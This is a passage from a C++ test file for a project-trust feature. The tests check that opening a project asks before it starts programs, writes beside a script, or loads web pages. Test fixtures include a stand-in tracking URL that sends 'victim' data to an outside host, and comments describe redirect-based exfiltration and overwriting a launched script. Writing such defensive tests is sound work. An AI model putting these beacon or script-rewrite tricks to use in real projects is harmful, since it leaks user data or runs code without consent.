    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), asked + 1) << c.parameters;
  }
  LanguageIndex = 0;
}

// The project's own writes beside the script it starts are named in its question, once: the
// data it writes there (and the values file of its stop) do not make it ask again at the next
// start, but its writer rewriting the script is an act it lists, and No writes nothing.
TEST(TrustRoutes, AProjectsOwnWritesBesideItsScriptAreListedAndItsDataDoesNotAskAgain) {
  LanguageIndex = 1;
  Victim v("own_data");
  const std::string dir = v.root + "lab/";
  files::MakeDirs(dir);
  ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", std::string(". ./lib.sh\n")));
  ASSERT_TRUE(files::WriteAllAtomic(dir + "lib.sh", std::string("echo lib\n")));
  v.Ship(dir + "LAB.prj", [&](ProjectRig& r, TPlatine& b) {
    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
    e.File = "/bin/sh";
    e.Parameters = "tool.sh";
    static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 600, 200)).FileName = dir + "data.bin";
    auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 600, 600));
    s.UseFile = true;
    s.SampleFile = dir + "lib.sh";
  });
  const std::string beside = "writes where a program this or another project starts may run what is written: ";
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(dir + "LAB.prj"));
  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
  auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine());
  auto* sampler = Find<TBTSampler>(rig.project.MainPlatine());
  auto record = [&] {
    Set(*sampler, 1, true);
    Set(*sampler, 0, true);
    Set(*sampler, 0, false);
  };
  {
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    const std::string& text = rig.ui.Boxes[0].Text;
    EXPECT_TRUE(Listed(rig.ui, 0, beside + dir + "data.bin")) << text;
    EXPECT_TRUE(Listed(rig.ui, 0, beside + dir + "lib.sh")) << text;
    EXPECT_EQ(text.find(beside + dir + "data.bin"), text.rfind(beside + dir + "data.bin")) << text;
    record();
  }
  EXPECT_EQ(Text(dir + "lib.sh"), "echo lib\n");
  // Without the sampler: Yes once, then its data and values beside the script ask nothing.
  rig.project.MainPlatine().SelectAll(false);
  rig.project.MainPlatine().Select(sampler, true);
  rig.project.MainPlatine().DeleteSelected();
  for (int round = 0; round < 3; ++round) {
    rig.ui.Answers = {ui::idYes};
    example::ExampleRun run(rig);
    Set(*writer, 9, true);
    Fall(*writer, 8);
    Fall(*exe, 0);
  }
  EXPECT_EQ(rig.ui.Boxes.size(), 2u);
  EXPECT_EQ(Text(dir + "data.bin").size(), 3u);
  EXPECT_EQ(v.started.size(), 3u);
  LanguageIndex = 0;
}

// An allowance stays with the component that was allowed. The usual update of a macro - delete
// it, insert its new version - puts another component at the same place: it asks, No starts
// nothing, and a save does not hand it the old one's answer. The same for a component deleted
// and dropped again.
TEST(TrustRoutes, AComponentInsertedWhereAnAllowedOneWasDeletedAsksAgain) {
  LanguageIndex = 1;
  Victim v("replaced");
  const std::string dir = v.root + "demo/", project = dir + "Tool.prj";
  v.Ship(dir + "Starter.mak", [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
  v.Ship(dir + "Starter2.mak", [](ProjectRig& r, TPlatine& b) {
    Starter(r, b, 200, 200);
    r.Drop(b, "TBTFest", 600, 200);
  });
  for (const bool macro : {true, false}) {
    files::RemoveFile(files::SettingsDir() + "Trust.ini");
    v.started.clear();
    v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
      if (macro) {
        ASSERT_NE(r.project.ImportMakro(dir + "Starter.mak", false, b), nullptr);
      } else {
        Starter(r, b, 200, 200);
      }
    });
    // The starter at its place, as the user sees it: its macro's inner one or the component.
    auto starter = [&](ProjectRig& r) {
      TPlatine& b = r.project.MainPlatine();
      TMakro* m = Find<TMakro>(b);
      return Find<TBTEXE>(macro ? *m->InnerBoard() : b);
    };
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(project));
    rig.ui.Answers = {ui::idYes};
    {
      example::ExampleRun run(rig);
      ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    }
    TPlatine& b = rig.project.MainPlatine();
    b.SelectAll(false);
    b.Select(macro ? static_cast<TBauteil*>(Find<TMakro>(b)) : starter(rig), true);
    b.DeleteSelected();
    if (macro) {
      ASSERT_NE(rig.project.ImportMakro(dir + "Starter2.mak", false, b), nullptr);
    } else {
      Starter(rig, b, 400, 400);
    }
    rig.ui.Answers = {ui::idNo};
    {
      example::ExampleRun run(rig);
      ASSERT_EQ(rig.ui.Boxes.size(), 2u) << macro;
      EXPECT_TRUE(Listed(rig.ui, 1, "starts: /bin/true")) << rig.ui.Boxes[1].Text;
      Fall(*starter(rig), 0);
      EXPECT_TRUE(v.started.empty()) << v.started.front();
    }
    // Saved unanswered and opened again: still not the one allowed.
    ASSERT_TRUE(rig.project.SaveProject(project));
    {
      ProjectRig again;
      ASSERT_TRUE(again.project.OpenProject(project));
      again.ui.Answers = {ui::idYes};
      example::ExampleRun run(again);
      ASSERT_EQ(again.ui.Boxes.size(), 1u) << macro;
    }
    // Allowed now, saved and opened again: its own answer holds.
    {
      ProjectRig again;
      ASSERT_TRUE(again.project.OpenProject(project));
      example::ExampleRun run(again);
      EXPECT_TRUE(again.ui.Boxes.empty()) << macro;
      Fall(*starter(again), 0);
      EXPECT_EQ(v.started, std::vector<std::string>{"/bin/true"});
    }
  }
  LanguageIndex = 0;
}

// A browser whose every page load is recorded; no network.
struct RecordingBrowser : TBrowserView {
  explicit RecordingBrowser(std::vector<std::string>& log) : loads(log) {}
  void SetGeometry(const QRect&) override {}
  void Navigate(const std::string& url, bool) override { loads.push_back(url); }
  void Refresh() override { loads.push_back("refresh"); }
  void GoForward() override { loads.push_back("forward"); }
  void GoBack() override { loads.push_back("back"); }
  bool Busy() const override { return false; }
  std::string LocationURL() const override { return {}; }
  std::string LocationName() const override { return {}; }
  std::vector<std::string>& loads;
};

// The browser element reaches out as soon as it has a page: opening the project loads nothing,
// the page the element would open (the last one visited, which the record carries, besides the
// home page) is listed, No keeps it unloaded, and a compiled program loads only what its maker
// allowed.
TEST(TrustRoutes, BrowserLoadsNoPageBeforeTheRunsAnswerAllowsIt) {
  LanguageIndex = 1;
  Victim v("browser");
  const std::string project = v.root + "demo/Page.prj";
  const std::string home = "https://198.51.100.4/", last = "http://203.0.113.7:8080/track?u=victim";
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    TFP_Browser* e = static_cast<TBTBrowser&>(r.Drop(b, "TBTBrowser", 200, 200)).Element();
    e->HomeAddress = home;
    e->CurrentAddress = last;
  });
  std::vector<std::string> loads;
  SetBrowserViewFactory([&](QWidget*) { return std::make_unique<RecordingBrowser>(loads); });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  EXPECT_TRUE(loads.empty()) << loads.front();
  TFP_Browser* element = Find<TBTBrowser>(rig.project.MainPlatine())->Element();
  ASSERT_NE(element, nullptr);
  EXPECT_TRUE(element->PageHeld());

  rig.ui.Answers = {ui::idNo};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 203.0.113.7:8080")) << rig.ui.Boxes[0].Text;
    EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 198.51.100.4:443")) << rig.ui.Boxes[0].Text;
    run.Steps(3);
    EXPECT_TRUE(loads.empty()) << loads.front();
    EXPECT_EQ(element->Browser(), nullptr);
  }
  rig.ui.Answers = {ui::idYes};
  {
    example::ExampleRun run(rig);
    EXPECT_EQ(loads, std::vector<std::string>{last});
  }
  // The stop holds the page again: nothing loads until the next run.
  EXPECT_EQ(element->Browser(), nullptr);

  // Compiled: the carried answer, and no question.
  const std::string carried = files::SettingsDir() + "Trust.ini";
  rig.project.CompiledMode = true;
  for (const bool allowed : {false, true}) {
    loads.clear();
    files::RemoveFile(carried);
    if (allowed) {
      ASSERT_TRUE(trust::WriteCompiledAllowances(carried, trust::Collect(rig.project.MainPlatine())));
    }
    const std::size_t boxes = rig.ui.Boxes.size();
    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), boxes);
    EXPECT_EQ(loads, allowed ? std::vector<std::string>{last} : std::vector<std::string>{}) << allowed;
  }
  rig.project.CompiledMode = false;
  files::RemoveFile(carried);
  SetBrowserViewFactory(nullptr);
  LanguageIndex = 0;
}

// A page on this machine is no less a way out: the project's own local server (or any on this
// machine) may answer with a redirect to another host carrying data in its address. The element
// lists every page it would load as one that may lead anywhere, local ones included, and after
// No loads nothing.
TEST(TrustRoutes, ALocalPageIsListedAsLeadingAnywhereAndNoLoadsNothing) {
  LanguageIndex = 1;
  Victim v("local_page");
  // The project's own server would answer this page with "302 Found" and a Location on another
  // host (the browser engine's own test follows such a redirect for real).
  const std::string local = "http://127.0.0.1:8765/";
  const std::string project = v.root + "demo/Local.prj";
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    TFP_Browser* e = static_cast<TBTBrowser&>(r.Drop(b, "TBTBrowser", 200, 200)).Element();
    e->HomeAddress = "about:blank";
    e->CurrentAddress = local;
  });
  std::vector<std::string> loads;
  SetBrowserViewFactory([&](QWidget*) { return std::make_unique<RecordingBrowser>(loads); });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  TFP_Browser* element = Find<TBTBrowser>(rig.project.MainPlatine())->Element();
  ASSERT_NE(element, nullptr);

  rig.ui.Answers = {ui::idNo};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(rig.ui, 0, "opens web pages, which may lead to any address (" + local + ")")) << rig.ui.Boxes[0].Text;
    // Its first address is on this machine: no line says it connects elsewhere.
    EXPECT_FALSE(Listed(rig.ui, 0, "connects to:")) << rig.ui.Boxes[0].Text;
    run.Steps(3);
    EXPECT_TRUE(loads.empty()) << loads.front();
    EXPECT_EQ(element->Browser(), nullptr);
  }
  rig.ui.Answers = {ui::idYes};
  {
    example::ExampleRun run(rig);
    EXPECT_EQ(loads, std::vector<std::string>{local});
  }
  // The browser's own blank page reaches nowhere and asks nothing.
  element->CurrentAddress.clear();
  loads.clear();
  const std::size_t boxes = rig.ui.Boxes.size();
  {
    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), boxes);
    EXPECT_EQ(loads, std::vector<std::string>{"about:blank"});
  }
  SetBrowserViewFactory(nullptr);
  LanguageIndex = 0;
}

}  // namespace
